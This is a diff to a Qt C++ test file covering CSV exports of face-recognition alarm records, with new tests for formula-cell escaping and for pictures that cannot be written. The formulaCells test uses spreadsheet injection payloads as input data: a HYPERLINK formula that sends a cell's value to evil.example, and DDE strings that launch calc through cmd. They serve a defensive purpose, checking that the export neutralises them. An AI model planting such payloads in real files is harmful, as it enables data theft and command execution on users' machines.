@@ -1,6 +1,6 @@
 // The CSV exports of the pass-through, blacklist and whitelist tabs over the stand-in:
-// columns, the picture folder and its names, quoting, the failures, and the tab's paging
-// after an export.
+// columns, the picture folder and its names, quoting and formula cells, the failures
+// (pictures that cannot be written included), and the tab's paging after an export.
 #include <QCheckBox>
 #include <QDateTimeEdit>
 #include <QDir>
@@ -10,6 +10,7 @@
 #include <QPushButton>
 #include <QTemporaryDir>
 #include <QtTest>
+#include <climits>
 #include <memory>
 
 #include "face_lib_form.h"
@@ -130,6 +131,10 @@ private slots:
     void pictureNames();
     void quotedFields_data();
     void quotedFields();
+    void formulaCells_data();
+    void formulaCells();
+    void picturesNotWritten_data();
+    void picturesNotWritten();
     void unopenableCsv();
     void failedPosition();
     void writeFailureKeepsOldFile();
@@ -144,7 +149,7 @@ private:
     QList<long long> Inject(Kind kind, int count);
     // Runs the export to path and waits for its end.
     void Export(const QString& path);
-    // The records of the tab's current filter as the library hands them out.
+    // The records of the tab's current filter as the library hands them to the export.
     std::list<CFaceAlarmLogInfo> Fetch();
     QString ImageFolder() const { return QFileInfo(m_chosen).absolutePath() + QStringLiteral("/Image/"); }
 
@@ -241,14 +246,20 @@ std::list<CFaceAlarmLogInfo> TstFaceExports::Fetch()
     CServiceManager* svc = CServiceManager::GetInstance();
     int count = 0;
     std::list<CFaceAlarmLogInfo> records;
-    if (svc->FaceAlarmQueryElement(cond, RecordType(m_kind), count) == 0)
-        svc->FaceAlarmGetElement(0, count, RecordType(m_kind), records);
+    if (svc->FaceAlarmQueryElement(cond, RecordType(m_kind), count) != 0)
+        return records;
+    // One by one, as the export fetches them.
+    for (int position = 0; position < count; ++position) {
+        std::list<CFaceAlarmLogInfo> one;
+        if (svc->FaceAlarmGetElement(position, 1, RecordType(m_kind), one) == 0)
+            records.splice(records.end(), one);
+    }
     return records;
 }
 
 void TstFaceExports::passingExport()
 {
-    SimControl::SetFaceBigPicInQuery(true);
+    // Fetched one by one, pass-through records come with their scene.
     QCOMPARE(Inject(Passing, 3).size(), 3);
     MakeTab(Passing);
     SimControl::ClearCalls();
@@ -283,7 +294,8 @@ void TstFaceExports::passingExport()
 
 void TstFaceExports::passingWithoutSnapshot()
 {
-    // Pass-through fetches carry no scene unless asked for.
+    // A library that hands pass-through records out without their scene.
+    SimControl::SetFaceBigPicInQuery(false);
     QCOMPARE(Inject(Passing, 1).size(), 1);
     MakeTab(Passing);
     Export(m_chosen);
@@ -421,11 +433,14 @@ void TstFaceExports::unopenablePicture()
     // A folder where the face picture would go.
     const QString blocked = m_dir->filePath(QStringLiteral("Image/blocked.jpg"));
     QVERIFY(QDir().mkpath(blocked));
-    SimControl::SetFaceBigPicInQuery(true);
     MakeTab(Kind(kind));
     SimControl::ClearLog();
     Export(m_chosen);
-    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
+    // The record whose picture could not be written counts as failed.
+    m_notices->Settle(1);
+    QCOMPARE(m_notices->texts, QStringList{"Result: 0 succeeded, 1 failed."});
+    QCOMPARE(m_notices->types, QList<int>{0});
+    QVERIFY(MessageText().isEmpty());
     const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
     QCOMPARE(rows.size(), 2);
     const int face = kind == Black ? 10 : 3;
@@ -477,9 +492,9 @@ void TstFaceExports::pictureNames()
     const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
     QCOMPARE(rows.size(), 3);
     const int face = kind == Black ? 10 : 3;
-    QStringList files{"out/records.csv"};
+    QStringList files{"out/records.csv", "out/Image/s1.jpg", "out/Image/s2.jpg"};
     if (kind == Black)
-        files << "out/Image/s1.jpg" << "out/Image/s2.jpg" << "out/Image/l1.jpg" << "out/Image/l2.jpg";
+        files << "out/Image/l1.jpg" << "out/Image/l2.jpg";
     // The library hands out the newer record first.
     const QStringList shown{rows[2].at(face), rows[1].at(face)};
     QStringList expected;
@@ -529,6 +544,101 @@ void TstFaceExports::quotedFields()
     // Plain fields stay unquoted.
     QVERIFY(!ReadFile(m_chosen).split('\n').at(0).contains('"'));
     QVERIFY(ReadFile(m_chosen).split('\n').at(1).startsWith(TimeText(kNow).toLocal8Bit() + ",\"Gate, \"\"North\"\""));
+}
+
+void TstFaceExports::formulaCells_data()
+{
+    quotedFields_data();
+}
+
+// Names a spreadsheet would run as formulas come out as text; the times stay as they are.
+void TstFaceExports::formulaCells()
+{
+    QFETCH(int, kind);
+    const QString source = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")");
+    CDeviceBean camera;
+    camera.strName = source.toStdString();
+    QCOMPARE(CServiceManager::GetInstance()->GroupSetCamera(kFaceChn1, camera), 0);
+    const QString member = QStringLiteral("+cmd|' /C calc'!A0");
+    if (kind == Black) {
+        CFaceInfo info;
+        info.lId = 1;
+        info.strName = member.toStdString();
+        info.strIdNo = "-2+3+cmd|' /C calc'!A0";
+        info.strCity = "@SUM(1+1)*cmd|' /C calc'!A0";
+        QCOMPARE(CServiceManager::GetInstance()->FaceEditInfo(1, info), 0);
+    }
+    Inject(Kind(kind), 1);
+    MakeTab(Kind(kind));
+    Export(m_chosen);
+    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
+    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(rows[1].size(), rows[0].size());
+    QCOMPARE(rows[1].at(0), TimeText(kNow));
+    QCOMPARE(rows[1].at(1), "'" + source);
+    if (kind == Black) {
+        QCOMPARE(rows[1].at(2), "'" + member);
+        QCOMPARE(rows[1].at(5), QStringLiteral("'-2+3+cmd|' /C calc'!A0"));
+        QCOMPARE(rows[1].at(8), QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"));
+    }
+    // The picture cells are the paths of the files.
+    for (int column = rows[0].size() - (kind == Black ? 3 : 2); column < rows[0].size(); ++column)
+        QVERIFY(rows[1].at(column).startsWith(ImageFolder()));
+}
+
+void TstFaceExports::picturesNotWritten_data()
+{
+    QTest::addColumn<int>("kind");
+    QTest::addColumn<bool>("fullDisk");
+    for (int kind : {int(Passing), int(Black), int(White)}) {
+        const char* k = kind == Passing ? "pass-through" : kind == Black ? "blacklist" : "whitelist";
+        QTest::addRow("%s: a file named Image", k) << kind << false;
+        QTest::addRow("%s: no room for a picture", k) << kind << true;
+    }
+}
+
+// Records whose pictures cannot be written end the export with the batch result; the
+// CSV is kept with their cells empty and no picture is left behind.
+void TstFaceExports::picturesNotWritten()
+{
+    QFETCH(int, kind);
+    QFETCH(bool, fullDisk);
+    Inject(Kind(kind), 2);
+    MakeTab(Kind(kind));
+    const std::list<CFaceAlarmLogInfo> records = Fetch();
+    QCOMPARE(records.size(), size_t(2));
+    int smallest = INT_MAX;
+    for (const CFaceAlarmLogInfo& r : records) {
+        for (const QByteArray& bytes : {r.baBigPic, r.baFacePic, r.stFaceInfo.baPic})
+            if (!bytes.isNull())
+                smallest = qMin(smallest, bytes.size());
+    }
+    if (fullDisk) {
+        // Room for the CSV file but for none of the pictures.
+        QVERIFY(smallest > 1200);
+        FullDisk full(smallest - 1);
+        Export(m_chosen);
+    } else {
+        QFile image(m_dir->filePath(QStringLiteral("Image")));
+        QVERIFY(image.open(QIODevice::WriteOnly));
+        image.close();
+        Export(m_chosen);
+    }
+    m_notices->Settle(1);
+    QCOMPARE(m_notices->texts, QStringList{"Result: 0 succeeded, 2 failed."});
+    QCOMPARE(m_notices->types, QList<int>{0});
+    QVERIFY(MessageText().isEmpty());
+    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
+    QCOMPARE(rows.size(), 3);
+    const int pictures = kind == Black ? 3 : 2;
+    for (int row = 1; row < 3; ++row) {
+        QCOMPARE(rows[row].size(), rows[0].size());
+        for (int column = rows[0].size() - pictures; column < rows[0].size(); ++column)
+            QCOMPARE(rows[row].at(column), QString());
+    }
+    const QStringList left = fullDisk ? QStringList{"records.csv"} : QStringList{"Image", "records.csv"};
+    QCOMPARE(FilesBelow(m_dir->path()), left);
 }
 
 void TstFaceExports::unopenableCsv()
@@ -583,8 +693,9 @@ void TstFaceExports::writeFailureKeepsOldFile()
     QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(6)});
     QVERIFY(MessageText().isEmpty());
     QCOMPARE(ReadFile(m_chosen), old);
-    // No temporary file left beside it.
-    QCOMPARE(QDir(m_dir->path()).entryList(QDir::Files), QStringList{"records.csv"});
+    // No temporary file left beside it, no picture of the failed export, nor its folder.
+    QCOMPARE(FilesBelow(m_dir->path()), QStringList{"records.csv"});
+    QVERIFY(!QFileInfo::exists(ImageFolder()));
 }
 
 void TstFaceExports::pagingAfterExport_data()
